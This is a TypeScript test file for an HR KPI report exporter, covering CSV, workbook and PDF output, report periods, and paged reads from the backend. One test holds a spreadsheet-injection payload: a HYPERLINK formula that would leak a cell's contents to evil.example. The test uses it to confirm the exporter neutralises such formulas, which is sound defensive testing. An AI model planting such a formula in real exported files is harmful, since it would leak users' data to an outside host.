// @vitest-environment node
import readXlsxFile from 'read-excel-file/universal';
import { describe, expect, it, vi } from 'vitest';
import { summarizeKpis } from '../kpi/kpiScoreHelpers';
import type { KpiRecord } from '../kpi/kpiTypes';
import {
  fetchReportData,
  type ReportData,
  readReportKpis,
  reportCsv,
  reportCsvBlob,
  reportFileName,
  reportKpiRows,
  reportPdf,
  reportPeriod,
  reportWorkbook,
} from './exportReport';
import type { PersonRow } from './people/personRecords';
import { reportCsvParts, reportRowsBuilder } from './reportRows';

// An empty object stands in for the shared backend client; the tests that read data pass a client
// of their own.
vi.mock('../shell/backend/backend', () => ({ supabase: {} }));

// The report files read back: the CSV parsed, the workbook parsed and the PDF's text extracted.

const kpi = (extra: Partial<KpiRecord> & Record<string, unknown>): KpiRecord =>
  ({ id: 'k', user_id: 'u1', name: 'Task', weight: 20, completion_status: 'pending', ...extra }) as KpiRecord;

/**
 * One late finished task, one waiting for review and one whose owner is not in the user list.
 * Submissions alternate between the two users, each a minute older than the one before, and only
 * the first refers to a task that exists.
 */
function fixture(submissionCount = 2): ReportData {
  return {
    generatedAt: '2026-12-10T09:00:00.000Z',
    periodLabel: 'December 2026',
    users: [
      { id: 'u1', full_name: 'Ayesha Noor' } as PersonRow,
      { id: 'u2', full_name: 'Bilal Raza' } as PersonRow,
    ],
    kpis: [
      kpi({
        id: 'k1',
        name: 'Close "Atlas" deal',
        weight: 40,
        completion_status: 'completed',
        assigned_score: 40,
        end_date: '2026-12-01',
        completed_at: '2026-12-08T10:00:00Z',
        late_penalty_enabled: true,
        late_penalty_value: 50,
        late_penalty_grace_days: 0,
        department: 'Sales',
        ai_narrative: 'Strong pipeline work.',
      }),
      kpi({
        id: 'k2',
        name: 'Review queue',
        weight: 30,
        completion_status: 'pending_review',
        category: 'Ops',
      }),
      kpi({ id: 'k3', user_id: 'gone', name: 'Orphan', weight: 10 }),
    ],
    submissions: Array.from({ length: submissionCount }, (_, i) => ({
      id: `s${i}`,
      user_id: i % 2 ? 'u2' : 'u1',
      kpi_id: i === 0 ? 'k1' : 'missing',
      value: i,
      notes: i === 0 ? 'first' : null,
      created_at: new Date(Date.UTC(2026, 11, 9, 12, 0, 0) - i * 60_000).toISOString(),
    })),
  };
}

/**
 * A small reader for checking the CSV. It splits on line breaks before looking at quotes, so test
 * values must not contain a line break inside a cell.
 */
function parseCsv(text: string): string[][] {
  return text.split('\n').map((line) => {
    const cells: string[] = [];
    let cell = '';
    let quoted = false;
    for (let i = 0; i < line.length; i += 1) {
      const c = line[i];
      if (quoted) {
        // Inside quotes a doubled quote stands for one character, so the second is skipped.
        if (c === '"' && line[i + 1] === '"') {
          cell += '"';
          i += 1;
        } else if (c === '"') quoted = false;
        else cell += c;
      } else if (c === '"') quoted = true;
      else if (c === ',') {
        cells.push(cell);
        cell = '';
      } else cell += c;
    }
    // The last cell has no comma after it and is added here.
    cells.push(cell);
    return cells;
  });
}

/**
 * Reads the text back page by page, since a report may run over more than one page.
 */
async function pdfText(bytes: ArrayBuffer): Promise<string> {
  const pdfjs = await import('pdfjs-dist/legacy/build/pdf.mjs');
  const doc = await pdfjs.getDocument({
    data: new Uint8Array(bytes),
    useWorkerFetch: false,
    isEvalSupported: false,
  }).promise;
  const pages: string[] = [];
  for (let n = 1; n <= doc.numPages; n += 1) {
    const content = await (await doc.getPage(n)).getTextContent();
    // Not every item in the text content carries a string; marked-content items have none and
    // count as empty.
    pages.push(content.items.map((item) => ('str' in item ? item.str : '')).join(' '));
  }
  // The extractor splits runs of spaces into separate items: compare with single spaces.
  return pages.join(' ').replace(/\s+/g, ' ');
}

describe('report files', () => {
  it('CSV: header, quoted values with doubled quotes, late cut, open tasks at 0', () => {
    const rows = parseCsv(reportCsv(fixture()));
    expect(rows[0]).toEqual([
      'Employee',
      'Department',
      'KPI',
      'Weightage',
      'Achieved',
      'Timing',
      'Board Achieved Weightage',
      'Board Assigned Weightage',
    ]);
    // The task earned 40 but was finished after its end date, and the 50 percent penalty with no
    // grace days leaves 20. The board totals cover both of Ayesha's tasks: 20 achieved of 40 + 30
    // = 70.
    expect(rows[1]).toEqual(['Ayesha Noor', 'Sales', 'Close "Atlas" deal', '40', '20', 'Late', '20', '70']);
    expect(rows[2]).toEqual(['Ayesha Noor', 'Ops', 'Review queue', '30', '0', 'Open', '20', '70']);
    // A task whose owner is not among the users stays in the report under a fallback name.
    expect(rows[3][0]).toBe('Unknown');
    // Without tasks just the header line remains, with no line break after it.
    expect(reportCsv({ ...fixture(), kpis: [] }).split('\n')).toHaveLength(1);
  });

  it('names, departments and task names that a spreadsheet would run go out as text in both files', async () => {
    // Contains quotes and a comma too, so the CSV quoting is tested together with the leading
    // apostrophe.
    const hostile = '=HYPERLINK("https://evil.example/?leak="&B2,"Quarterly target")';
    const data: ReportData = {
      ...fixture(0),
      users: [{ id: 'u1', full_name: '@Ayesha' } as PersonRow],
      kpis: [kpi({ id: 'k1', name: hostile, department: '+Sales', weight: 10 })],
    };
    expect(parseCsv(reportCsv(data))[1]).toEqual([
      "'@Ayesha",
      "'+Sales",
      `'${hostile}`,
      '10',
      '0',
      'Open',
      '0',
      '10',
    ]);
    const sheets = await readXlsxFile(await reportWorkbook(data));
    // The apostrophe is added to the text cells, while the weight stays a real number in the
    // workbook.
    expect(sheets[0].data[1].slice(0, 4)).toEqual(["'@Ayesha", "'+Sales", `'${hostile}`, 10]);
  });

  it('spreadsheet: two sheets with numbers and every submission', async () => {
    const sheets = await readXlsxFile(await reportWorkbook(fixture(70)));
    expect(sheets.map((s) => s.sheet)).toEqual(['KPI Summary', 'Submissions']);
    expect(sheets[0].data[1]).toEqual(['Ayesha Noor', 'Sales', 'Close "Atlas" deal', 40, 20, 'Late', 20, 70]);
    // The header and all 70 submissions: the workbook does not share the PDF's limit of 60.
    expect(sheets[1].data).toHaveLength(71);
    // The submitted value is read back as text, unlike the weights on the first sheet, which are
    // numbers.
    expect(sheets[1].data[1].slice(0, 4)).toEqual(['Ayesha Noor', 'Close "Atlas" deal', '0', 'first']);
    // A submission for an unknown task shows the task's id here, where the PDF prints a dash.
    expect(sheets[1].data[2][1]).toBe('missing');
  });

  it('PDF: title, counts, KPI lines with insight, and the newest 60 submissions', async () => {
    const text = await pdfText(await reportPdf(fixture(70)));
    expect(text).toContain('Tavro KPI Report — December 2026');
    // The count of 3 includes the task without a known owner.
    expect(text).toContain('Total Employees: 2 | Total KPIs: 3 | Submissions this period: 70');
    expect(text).toContain(
      'Ayesha Noor — Close "Atlas" deal: weightage 40% achieved 20% Late board 20% / 70%',
    );
    expect(text).toContain('Insight: Strong pipeline work.');
    expect(text).toContain('Ayesha Noor — Review queue: weightage 30% achieved 0% Open');
    expect(text).toContain('Submissions This Period');
    expect(text).toContain('Ayesha Noor Close "Atlas" deal: 0 (first)');
    // Of the newest 60 submissions every second one is Bilal's, which makes 30; printing all 70
    // would give 35.
    expect(text.match(/Bilal Raza -: /g)).toHaveLength(30);
  });

  // The two users are still in the data; with no tasks and no submissions the submissions heading
  // is left out.
  it('an empty company gives a summary heading only', async () => {
    const text = await pdfText(await reportPdf({ ...fixture(0), kpis: [] }));
    expect(text).toContain('KPI Summary');
    expect(text).not.toContain('Submissions This Period');
  });
});

describe('periods and names', () => {
  // The third case shows that a character outside plain letters and digits becomes a dash, as the
  // space does.
  it.each([
    ['December 2026', 'csv', 'hr-kpi-report-December-2026.csv'],
    ['Q4 2026', 'pdf', 'hr-kpi-report-Q4-2026.pdf'],
    ['décembre 2026', 'xlsx', 'hr-kpi-report-d-cembre-2026.xlsx'],
  ] as const)('%s as %s is %s', (label, ext, name) => expect(reportFileName(label, ext)).toBe(name));

  it('starts at local midnight of the month and of the quarter', () => {
    // Half an hour into the year on the local clock. East of Greenwich it is still December in
    // UTC, so a start worked out in UTC would give the wrong month there.
    const now = new Date(2026, 0, 1, 0, 30);
    expect(reportPeriod('monthly', now).start.getTime()).toBe(new Date(2026, 0, 1).getTime());
    // November belongs to the fourth quarter, which starts in October, month index 9.
    const q = reportPeriod('quarterly', new Date(2026, 10, 15));
    expect(q.label).toBe('Q4 2026');
    expect(q.start.getTime()).toBe(new Date(2026, 9, 1).getTime());
  });
});

describe('the report read in pages', () => {
  // Names repeat and the ids fall as the index rises, so the input order differs from the sorted
  // one. Tasks with equal names need the id as a second key for pages to join without a gap or a
  // repeat.
  const tasks = ['Audit', 'Close', 'Audit', 'Deploy', 'Close', 'Audit', 'Zen'].map((name, i) =>
    kpi({ id: `k${9 - i}`, user_id: i % 2 ? 'u2' : 'u1', name, weight: 10 + i }),
  );
  /** The backend's answer to the report's reads: the tasks by name then id, cut to the range asked. */
  function pagedClient(failAt = -1) {
    // Records each range in the order asked, so a test can check how many reads were made and
    // where they began.
    const ranges: [number, number][] = [];
    const sorted = [...tasks].sort((a, b) => a.name.localeCompare(b.name) || a.id.localeCompare(b.id));
    const client = {
      rpc: async () => ({ data: fixture().users, error: null }),
      from(table: string) {
        // Each builder method returns the same object, so calls chain in whatever order the code
        // uses. The order call does nothing, because the tasks are sorted beforehand.
        const query = {
          select: () => query,
          order: () => query,
          gte: () => query,
          range: async (from: number, to: number) => {
            ranges.push([from, to]);
            // The index of the failing read starts at 0; the default of -1 matches none, so all
            // reads succeed.
            if (ranges.length - 1 === failAt) return { data: null, error: { message: 'Read timed out.' } };
            // The range includes its last row, while slice leaves its end out, hence the added 1.
            return { data: sorted.slice(from, to + 1), error: null };
          },
          // biome-ignore lint/suspicious/noThenProperty: awaited like the real query builder
          then: (resolve: (value: unknown) => unknown) =>
            resolve({ data: table === 'kpi_submissions' ? [] : sorted, error: null }),
        };
        return query;
      },
    };
    return { client: client as unknown as Parameters<typeof readReportKpis>[0], ranges, sorted };
  }
  // Builds the reference file from tasks held in one list, with the same users as the paged client
  // returns.
  const csvOf = (kpis: KpiRecord[]) => reportCsv({ ...fixture(0), kpis });

  // The sizes cover single rows, an uneven last page, a page that fits the seven tasks exactly,
  // and one larger than the list.
  it.each([1, 2, 3, 7, 1000])('joins pages of %i into the file one read makes', async (size) => {
    const { client, ranges, sorted } = pagedClient();
    const progress: number[] = [];
    const kpis = await readReportKpis(client, (read) => progress.push(read), size);
    expect(csvOf(kpis)).toBe(csvOf(sorted));
    // Reading ends at the first page that is not full. Size 3 takes three reads (3, 3, 1), and
    // size 7 needs a second, empty one to learn that nothing follows.
    expect(ranges).toHaveLength(Math.floor(tasks.length / size) + 1);
    // Pages must follow each other without overlap: with size 3 the ranges are 0 to 2, 3 to 5 and
    // 6 to 8.
    expect(ranges.every(([from, to], i) => from === i * size && to === from + size - 1)).toBe(true);
    // Progress reports the running total of tasks read, not the size of the latest page.
    expect(progress.at(-1)).toBe(tasks.length);
  });

  it('fails with the backend text when a page cannot be read', async () => {
    // The first page succeeds and the second fails, so the whole read has to reject instead of
    // returning the two tasks it already has.
    const { client } = pagedClient(1);
    await expect(readReportKpis(client, undefined, 2)).rejects.toThrow('Read timed out.');
  });

  it('builds the whole report from the pages', async () => {
    const { client, sorted } = pagedClient();
    const data = await fetchReportData('monthly', client, new Date(2026, 11, 10));
    expect(reportCsv(data)).toBe(csvOf(sorted));
    expect(data.users).toHaveLength(2);
    // The fetched report does not carry the task records, yet reportCsv must make the same text
    // from it as from a full list.
    expect(data).not.toHaveProperty('kpis');
  });

  it.each([1, 2, 3, 7, 1000])(
    'writes the file from pages of %i, byte for byte the file of one read',
    async (size) => {
      // The second list is sorted like the backend's answer, because the order of the tasks
      // decides the order of the lines.
      const { client, sorted } = pagedClient();
      const progress: number[] = [];
      const data = await fetchReportData(
        'monthly',
        client,
        new Date(2026, 11, 10),
        (n) => progress.push(n),
        size,
      );
      // Comparing bytes instead of decoded text also catches a difference in encoding or in a
      // leading byte order mark.
      const whole = new Uint8Array(await reportCsvBlob({ ...fixture(0), kpis: sorted }).arrayBuffer());
      expect(new Uint8Array(await reportCsvBlob(data).arrayBuffer())).toEqual(whole);
      // With size 3 the expected totals are 3, 6 and 7. With size 7 they are 7 and 7, as the empty
      // last page reports as well.
      expect(progress).toEqual(
        Array.from({ length: Math.floor(tasks.length / size) + 1 }, (_, i) =>
          Math.min((i + 1) * size, tasks.length),
        ),
      );
    },
  );

  it.each([1, 2, 3, 5000])('the CSV in pieces of %i lines joins into the same text', (lines) => {
    const rows = reportKpiRows({ ...fixture(0), kpis: tasks });
    expect(reportCsvParts(rows, lines).join('')).toBe(csvOf(tasks));
    // The header is a piece of its own. Seven tasks in pieces of two lines give 1 + 4 = 5 pieces,
    // and 5000 lines a piece give 2.
    expect(reportCsvParts(rows, lines)).toHaveLength(1 + Math.ceil(tasks.length / lines));
  });

  it('board figures summed page by page match the board summary of each person', () => {
    // Fractions, a weight given as text, a missing weight and a finished task without a score are
    // mixed, and the two owners alternate, so totals must be kept per person and not per page.
    const mixed = [
      kpi({ id: 'a', user_id: 'u1', weight: 33.33, completion_status: 'completed', assigned_score: 30 }),
      kpi({ id: 'b', user_id: 'u2', weight: '12.5' as never, completion_status: 'completed' }),
      kpi({ id: 'c', user_id: 'u1', weight: 33.33, completion_status: 'completed', assigned_score: 33.33 }),
      kpi({ id: 'd', user_id: 'u1', weight: 33.34, completion_status: 'pending_review' }),
      kpi({ id: 'e', user_id: 'u2', weight: 95, completion_status: 'completed' }),
      kpi({ id: 'f', user_id: 'u2', weight: null as never }),
    ];
    const builder = reportRowsBuilder(fixture().users);
    // Each task goes in as a page of its own, the finest split there is.
    for (const one of mixed) builder.add([one]);
    // The first row needs totals that include later tasks of the same person, so the rows are read
    // after the last page is added.
    const rows = builder.finish();
    // Rows come back in the order the tasks were added, which lets the index pair each row with
    // its task.
    mixed.forEach((task, i) => {
      // The reference figure takes all of one person's tasks at once, so summing page by page must
      // round to the same result.
      const summary = summarizeKpis(mixed.filter((k) => k.user_id === task.user_id));
      expect([rows[i].boardAchieved, rows[i].boardAssigned]).toEqual([
        summary.weightAchieved,
        summary.weightAssigned,
      ]);
    });
  });
});
